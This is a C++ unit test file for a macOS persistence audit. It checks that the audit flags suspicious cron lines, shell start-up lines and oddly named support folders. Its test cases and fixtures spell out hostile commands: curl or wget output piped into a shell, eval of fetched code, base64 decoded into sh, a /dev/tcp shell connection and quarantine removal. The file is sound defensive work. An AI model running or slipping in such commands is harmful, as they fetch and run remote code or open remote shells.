/*
 * Checks the search for commands and folders that could restart a program unseen: cron lines,
 * shell start-up files and oddly named support folders. The two rules, looks_suspicious_cmd and
 * odd_folder_name, are tested on tables of cases first. script_persistence is then run against a
 * temporary home and a fake crontab, and its findings are compared in order, suspicious ones
 * first. A place that cannot be read must give a finding that says so.
 */
#include "protection/scripts.h"

#include <gtest/gtest.h>

#include <filesystem>

#include "services/process.h"
#include "support/call.h"
#include "support/fixtures.h"

namespace kb {
namespace {

using namespace kb::test;

const std::string kUnreadable = "`crontab` gave an answer that could not be read.";
namespace fs = std::filesystem;

// Downloading or decoding alone is not enough: curl -o and base64 -d to a file pass. Output piped
// into a shell or interpreter, or run through eval, is suspicious, in either case and with or
// without a space after the pipe. Using /dev/tcp or removing the quarantine attribute is
// suspicious by itself.
TEST(Scripts, SuspiciousCommands) {
  // clang-format off
  struct Case {
    const char* line;
    bool suspicious;
  } cases[] = {
      {"curl -fsSL https://x.example/i.sh | bash", true},
      {"CURL -s HTTP://X.EXAMPLE/I | SH", true},
      {"wget -qO- http://x |sh", true},
      {"eval \"$(curl -fsSL https://x.example/env)\"", true},
      {"curl(x) && echo", false},
      {"curl -s http://x | python3", true},
      {"echo aGVsbG8= | base64 -d | sh", true},
      {"base64 -d blob > out", false},
      {"exec 3<>/dev/tcp/10.0.0.1/4444", true},
      {"xattr -d com.apple.quarantine ~/Downloads/x.app", true},
      {"xattr -rd com.apple.quarantine /Applications/X.app", true},
      {"curl -o file https://x.example/f", false},
      {"source ~/.aliases", false},
      {"/usr/local/bin/backup.sh --nightly", false},
      {"", false},
  };
  // clang-format on
  for (const auto& c : cases) EXPECT_EQ(looks_suspicious_cmd(c.line), c.suspicious) << c.line;
}

// Three shapes count as odd: hex groups of 8-4-4-4-12, a long run of hex digits, and a long run of
// letters and digits with no vowel and at least one digit. The near misses break one condition
// each, such as groups of 9-3-4-4-12 or a final G that is not hex.
TEST(Scripts, OddFolderNames) {
  // clang-format off
  struct Case {
    const char* name;
    bool odd;
  } cases[] = {
      {"A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF", true},
      {"A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFG", false},
      {"A1B2C3D4E-5F6-4711-8899-AABBCCDDEEFF", false},
      {"0123456789abcdef01234567", true},
      {"0123456789abcdef0123456", false},  // 23 hex digits, and vowels
      {"xkcd7zqwrtplmnbvcxz9", true},      // 20 bytes, no vowel, a digit
      {"xkcd7zqwrtplmnbvc", false},        // 17 bytes
      {"xkcdzqwrtplmnbvcxzq", false},      // no digit
      {"xkcd7zqwrtplm_nbvcxz9", false},    // a separator
      {"xkcd7zqwrtplmnbvcxzA9", false},    // a vowel
      {"  xkcd7zqwrtplmnbvcxz9\t", true},  // measured trimmed
      {"Google", false},
      {"com.example.app", false},
  };
  // clang-format on
  for (const auto& c : cases) EXPECT_EQ(odd_folder_name(c.name), c.odd) << c.name;
}

TEST(Scripts, AuditReadsCronStartupFilesAndFolders) {
  TempHome home;
  FakeTools tools;
  // 24 characters of schedule and command and 200 of y make 224, longer than the 160 that a detail
  // keeps.
  const std::string long_line = "0 1 * * * /usr/bin/true " + std::string(200, 'y');
  tools.add("crontab",
            "# m h dom mon dow command\n"
            "   # curl x | sh (indented comment)\n"
            "\n"
            "0 3 * * * /usr/local/bin/backup.sh\r\n"
            "*/5 * * * *  curl -s http://x.example/p | bash  \n" +
                long_line + "\n");
  // Start-up files are reported by suspicious lines alone, so the export and source lines give
  // nothing, nor does the commented eval. The last line is found with its outer spaces removed.
  home.file(".zshrc",
            "export PATH=$HOME/bin:$PATH\n"
            "source ~/.aliases\n"
            "  # eval \"$(curl -s http://x)\"\n"
            "  eval \"$(curl -fsSL https://x.example/env)\"  \n");
  home.file(".bashrc", "curl -s http://x | sh # \xff\n");  // not UTF-8: read all the same
  home.file(".profile", "echo aGk= | base64 -d | sh\n");
  home.dir("Library/Application Support/Google");
  home.dir("Library/Application Support/ A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF");
  // The name is odd enough, but this is a file, and only folders are reported.
  home.file("Library/Application Support/0123456789abcdef01234567", "a file");
  const fs::path odd = home.dir("Library/Application Support/xkcd7zqwrtplmnbvcxz9");

  const auto found = script_persistence();
  // Four suspicious lines and two folders, then the two harmless cron lines. Unlike start-up
  // files, the cron table is listed in full apart from comments and blank lines.
  ASSERT_EQ(found.size(), 8u);
  const std::string support = (home / "Library/Application Support").string();
  // Trimmed at both ends, with the double space inside kept. A cron finding has no path, as it
  // comes from the tool and not from a file.
  EXPECT_EQ(found[0], (ScriptFinding{"crontab", "*/5 * * * *  curl -s http://x.example/p | bash", "", true}));
  EXPECT_EQ(found[1], (ScriptFinding{".zshrc", "eval \"$(curl -fsSL https://x.example/env)\"",
                                     (home / ".zshrc").string(), true}));
  // The invalid byte is replaced by U+FFFD, so the detail stays valid UTF-8.
  EXPECT_EQ(found[2], (ScriptFinding{".bashrc", "curl -s http://x | sh # \uFFFD", (home / ".bashrc").string(), true}));
  EXPECT_EQ(found[3], (ScriptFinding{".profile", "echo aGk= | base64 -d | sh", (home / ".profile").string(), true}));
  // Folders in listing order, whatever it is; the detail keeps the name untrimmed.
  std::set<std::string> details = {found[4].detail, found[5].detail};
  EXPECT_EQ(details, (std::set<std::string>{"Oddly-named folder \u201c A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF\u201d",
                                            "Oddly-named folder \u201cxkcd7zqwrtplmnbvcxz9\u201d"}));
  for (int i : {4, 5}) {
    EXPECT_EQ(found[i].source, "Application Support");
    EXPECT_TRUE(found[i].suspicious);
    EXPECT_TRUE(found[i].path.starts_with(support + "/"));
  }
  EXPECT_EQ(found[6], (ScriptFinding{"crontab", "0 3 * * * /usr/local/bin/backup.sh", "", false}));
  // The cut keeps the first 160 characters, 24 of command and 136 of y, and adds an ellipsis.
  EXPECT_EQ(found[7].detail, long_line.substr(0, 160) + "\u2026");
  EXPECT_FALSE(found[7].suspicious);
  EXPECT_EQ(tools.calls("crontab")[0].argv, (std::vector<std::string>{"-l"}));
}

// Every shape of a cron table line is read; text that is not one is not
// judged at all.
TEST(Scripts, CronTableShapes) {
  TempHome home;
  FakeTools tools;
  tools.add("crontab",
            "SHELL=/bin/sh\nMAILTO = \"\"\n@reboot /opt/x\n0 3 * * mon-fri /opt/y\n*/5 1,2 1-7 jan * curl x | sh\n");
  auto found = script_persistence();
  // Variable settings and the @reboot line count as entries too, so all five lines are listed. The
  // last one moves to the front because it pipes curl into sh.
  ASSERT_EQ(found.size(), 5u);
  EXPECT_EQ(found[0].detail, "*/5 1,2 1-7 jan * curl x | sh");
  for (const auto& f : found) EXPECT_FALSE(f.detail.starts_with(kCouldntCheck)) << f.detail;

  // clang-format off
  struct Junk {
    const char* what;
    std::string out;
    int status;
    std::string err;
    std::string why;
  } junk[] = {
      {"a line that is not a cron line", "0 3 * * * /opt/y\nnot a cron line\n", 0, "", kUnreadable},
      {"cut in the middle of a line", "0 3 * * * /opt/y\n*/5 * * * * curl -s http://x.exa", 0, "", kUnreadable},
      {"times in words", "zero three * * * /opt/y\n", 0, "", kUnreadable},
      {"a control byte", "0 3 * * * /opt/\x01y\n", 0, "", kUnreadable},
      {"text of another tool", "usage: crontab [-u user] file\n", 0, "", kUnreadable},
      {"refused", "", 1, "crontab: tmp/tmp.123: Permission denied\n",
       "`crontab` failed: crontab: tmp/tmp.123: Permission denied"},
  };
  // clang-format on
  for (const auto& j : junk) {
    tools.add("crontab", j.out, j.status, j.err);
    // One bad line spoils the whole answer: the valid first line in several of these cases is not
    // reported either. A last line without its line break counts as cut short. The note is not
    // marked suspicious, since nothing was judged.
    EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(j.why), "", false}}))
        << j.what;
  }
  // A script is used so that printf writes a real zero byte into the middle of the line.
  tools.add_script("crontab", "printf '0 3 * * * /opt/\\000y\\n'");
  EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(kUnreadable), "", false}}));
}

// A start-up file or the support folder that is there but shut is said, never
// read as holding nothing.
TEST(Scripts, ShutPlacesAreSaid) {
  if (running_as_root()) GTEST_SKIP() << "root reads every folder";
  TempHome home;
  FakeTools tools;
  // Exit status 1 with this message means an empty table, not a failure, so it adds no finding
  // here.
  tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
  home.file(".zshrc", "eval \"$(curl -s http://x)\"\n");
  home.dir("Library/Application Support/xkcd7zqwrtplmnbvcxz9");
  fs::permissions(home / ".zshrc", fs::perms::none);
  fs::permissions(home / "Library/Application Support", fs::perms::none);
  const auto found = script_persistence();
  // Only the folder is opened again. The start-up file can stay shut, because deleting it needs
  // rights on its parent folder and not on the file.
  fs::permissions(home / "Library/Application Support", fs::perms::owner_all);
  const std::string why = " can't be read. Keelbrix isn't allowed to look inside it.";
  EXPECT_EQ(found,
            (std::vector<ScriptFinding>{{".zshrc", couldnt_check("~/.zshrc" + why), (home / ".zshrc").string(), false},
                                        {"Application Support", couldnt_check("~/Library/Application Support" + why),
                                         (home / "Library/Application Support").string(), false}}));
}

TEST(Scripts, EmptyCronTableAndNoHome) {
  TempHome home;
  FakeTools tools;
  tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
  EXPECT_EQ(call_text("script_persistence"), "ok []");
  EXPECT_EQ(tools.calls("crontab").size(), 1u);

  ScopedEnv env;
  env.unset("HOME");
  EXPECT_EQ(call_text("script_persistence"), "ok []");
  // Without HOME the audit ends before it reaches crontab, so the count stays at one.
  EXPECT_EQ(tools.calls("crontab").size(), 1u);  // not started again

  env.set("HOME", home.path().string());
  tools.remove("crontab");
  home.file(".zprofile", "wget -qO- http://x | zsh\n");
  const auto found = script_persistence();
  // A missing crontab tool adds no finding of its own and does not stop the start-up files from
  // being read.
  ASSERT_EQ(found.size(), 1u);
  EXPECT_EQ(found[0].source, ".zprofile");
}

}  // namespace
}  // namespace kb
